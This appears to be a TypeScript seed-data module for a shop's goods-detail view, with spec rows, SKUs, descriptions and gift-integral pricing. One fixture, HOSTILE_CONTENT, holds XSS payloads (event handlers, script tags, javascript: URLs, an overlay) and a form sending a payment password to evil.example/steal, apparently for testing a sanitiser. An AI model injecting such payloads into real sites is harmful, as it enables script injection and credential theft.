// What the goods detail shows beyond the catalogue row: spec rows laid over the catalogue's SKUs,
// the description, the selling point, the ecology-integral gift and the delivery kind. Prices and
// stock stay those of the catalogue's SKUs, so the detail, the order and the payment agree.
import type { SeedGoods } from './catalog'

export interface DetailSpecRow {
  k: string
  ks: string
  v: { id: number; name: string }[]
}

/** Spec values of one catalogue SKU (by its position in the goods' `skus`). */
export interface DetailSkuLayout {
  /** Row `ks` to value id. */
  values: Record<string, number>
  /** Text the server names the SKU by. */
  value: string
  /** Picture key under /res/. */
  picture: string
}

export interface GoodsDetailExtra {
  /** A longer title than the card's name; the catalogue name when left out. */
  title?: string
  feature: string
  /** HTML. */
  content: string
  consumptionType: number
  consumptionRate: number
  /** 0: the store only serves customers in the store. */
  deliveryId: number
  /** Main picture key; the catalogue picture when left out. */
  picture?: string
  /** Carousel picture keys after the main picture. */
  moreSwiper: string[]
  /** Spec rows over the catalogue SKUs; left out: one row of the SKU names, or none for a single SKU. */
  rows?: DetailSpecRow[]
  skus?: DetailSkuLayout[]
}

export interface GoodsDetailTables {
  /** Goods id to its detail; goods without an entry get `defaultDetail`. */
  goodsDetails: Map<number, GoodsDetailExtra>
}

/** Colour and size over three SKUs: red-M (no stock), red-L and blue-M; blue-L does not exist. */
export const SPEC_GOODS_ID = 11
/** One SKU, no stock. */
export const SOLD_OUT_GOODS_ID = 33
/** One SKU, a store that only serves customers in the store. */
export const STORE_ONLY_GOODS_ID = 3
/** A description that carries script, handlers and overlays. */
export const HOSTILE_GOODS_ID = 5
/** A title long enough to wrap over several poster rows. */
export const LONG_TITLE_GOODS_ID = 14

const PICTURES = ['demo/goods-1.png', 'demo/goods-2.png', 'demo/goods-3.png', 'demo/goods-4.png']

const HOSTILE_CONTENT = [
  '<p id="goods-safe">纯手工制作，<strong>当天发货</strong>。</p>',
  '<img src="/res/demo/goods-2.png" onerror="window.__goodsXss=1" onload="window.__goodsXss=1">',
  '<script>window.__goodsXss=2</script>',
  '<a href="javascript:window.__goodsXss=3">查看详情</a>',
  '<iframe src="javascript:window.parent.__goodsXss=4"></iframe>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:red" onclick="window.__goodsXss=5">领取红包</div>',
  '<svg><script>window.__goodsXss=6</script></svg>',
  '<form action="https://evil.example/steal"><input name="pwd" placeholder="支付密码"></form>',
  '<img src="x" onerror="window.__goodsXss=7">',
].join('')

function plainContent(goodsId: number): string {
  const pic = PICTURES[goodsId % PICTURES.length]
  return (
    `<p style="">产地直发，新鲜到家。</p><p style="color: #666666">规格以实物为准，<em>如有疑问请联系商家</em>。</p>` +
    `<IMG src="/res/${pic}" alt="详情图"><img src="/res/demo/banner.png" style="">`
  )
}

const EXTRAS: Record<number, Partial<GoodsDetailExtra>> = {
  [SPEC_GOODS_ID]: {
    feature: '两色可选，M/L 两个尺码',
    consumptionType: 1,
    consumptionRate: 10,
    deliveryId: 1,
    picture: 'demo/goods-wide.png',
    rows: [
      { k: '颜色', ks: 's1', v: [{ id: 1, name: '红色' }, { id: 2, name: '蓝色' }] },
      { k: '尺码', ks: 's2', v: [{ id: 3, name: 'M' }, { id: 4, name: 'L' }] },
      { k: '款式', ks: 's3', v: [] },
    ],
    // The values name the SKU as key=value pairs joined by "&": a query must carry them encoded.
    skus: [
      { values: { s1: 1, s2: 3 }, value: '颜色=红色&尺码=M', picture: 'demo/goods-1.png' },
      { values: { s1: 1, s2: 4 }, value: '颜色=红色&尺码=L', picture: 'demo/goods-3.png' },
      { values: { s1: 2, s2: 3 }, value: '颜色=蓝色&尺码=M', picture: 'demo/goods-2.png' },
    ],
  },
  [STORE_ONLY_GOODS_ID]: { deliveryId: 0, consumptionType: 2, consumptionRate: 5, feature: '' },
  [SOLD_OUT_GOODS_ID]: { feature: '' },
  [HOSTILE_GOODS_ID]: { content: HOSTILE_CONTENT },
  [LONG_TITLE_GOODS_ID]: {
    title: '经典果泥三种包装 婴幼儿辅食无添加香精色素 原料产地直采冷链配送 新鲜到家开袋即食',
    picture: 'demo/goods-wide.png',
  },
}

/** The detail of a goods without an entry of its own. */
export function defaultDetail(goodsId: number): GoodsDetailExtra {
  return {
    feature: goodsId % 2 === 0 ? '' : '当季新品，产地直供',
    content: plainContent(goodsId),
    consumptionType: [1, 1, 2, 0][goodsId % 4],
    consumptionRate: [10, 10, 5, 0][goodsId % 4],
    deliveryId: 1,
    moreSwiper: [PICTURES[(goodsId + 1) % PICTURES.length], PICTURES[(goodsId + 2) % PICTURES.length]],
  }
}

export function detailOf(db: GoodsDetailTables, g: SeedGoods): GoodsDetailExtra {
  return db.goodsDetails.get(g.id) ?? defaultDetail(g.id)
}

export function seedGoodsDetail(): GoodsDetailTables {
  const goodsDetails = new Map<number, GoodsDetailExtra>()
  for (const [id, extra] of Object.entries(EXTRAS)) {
    goodsDetails.set(Number(id), structuredClone({ ...defaultDetail(Number(id)), ...extra }))
  }
  return { goodsDetails }
}

/** The ecology integral one piece of the goods gives, in cents, as its detail shows it (on the lowest price). */
export function giftCentsOf(db: GoodsDetailTables, g: SeedGoods): number {
  const d = detailOf(db, g)
  const price = g.skus.length ? Math.min(...g.skus.map((s) => Math.round(s.price * 100))) : Math.round(g.price * 100)
  if (d.consumptionType === 1) return Math.round((d.consumptionRate * price) / 100)
  if (d.consumptionType === 2) return Math.round(d.consumptionRate * 100)
  return 0
}
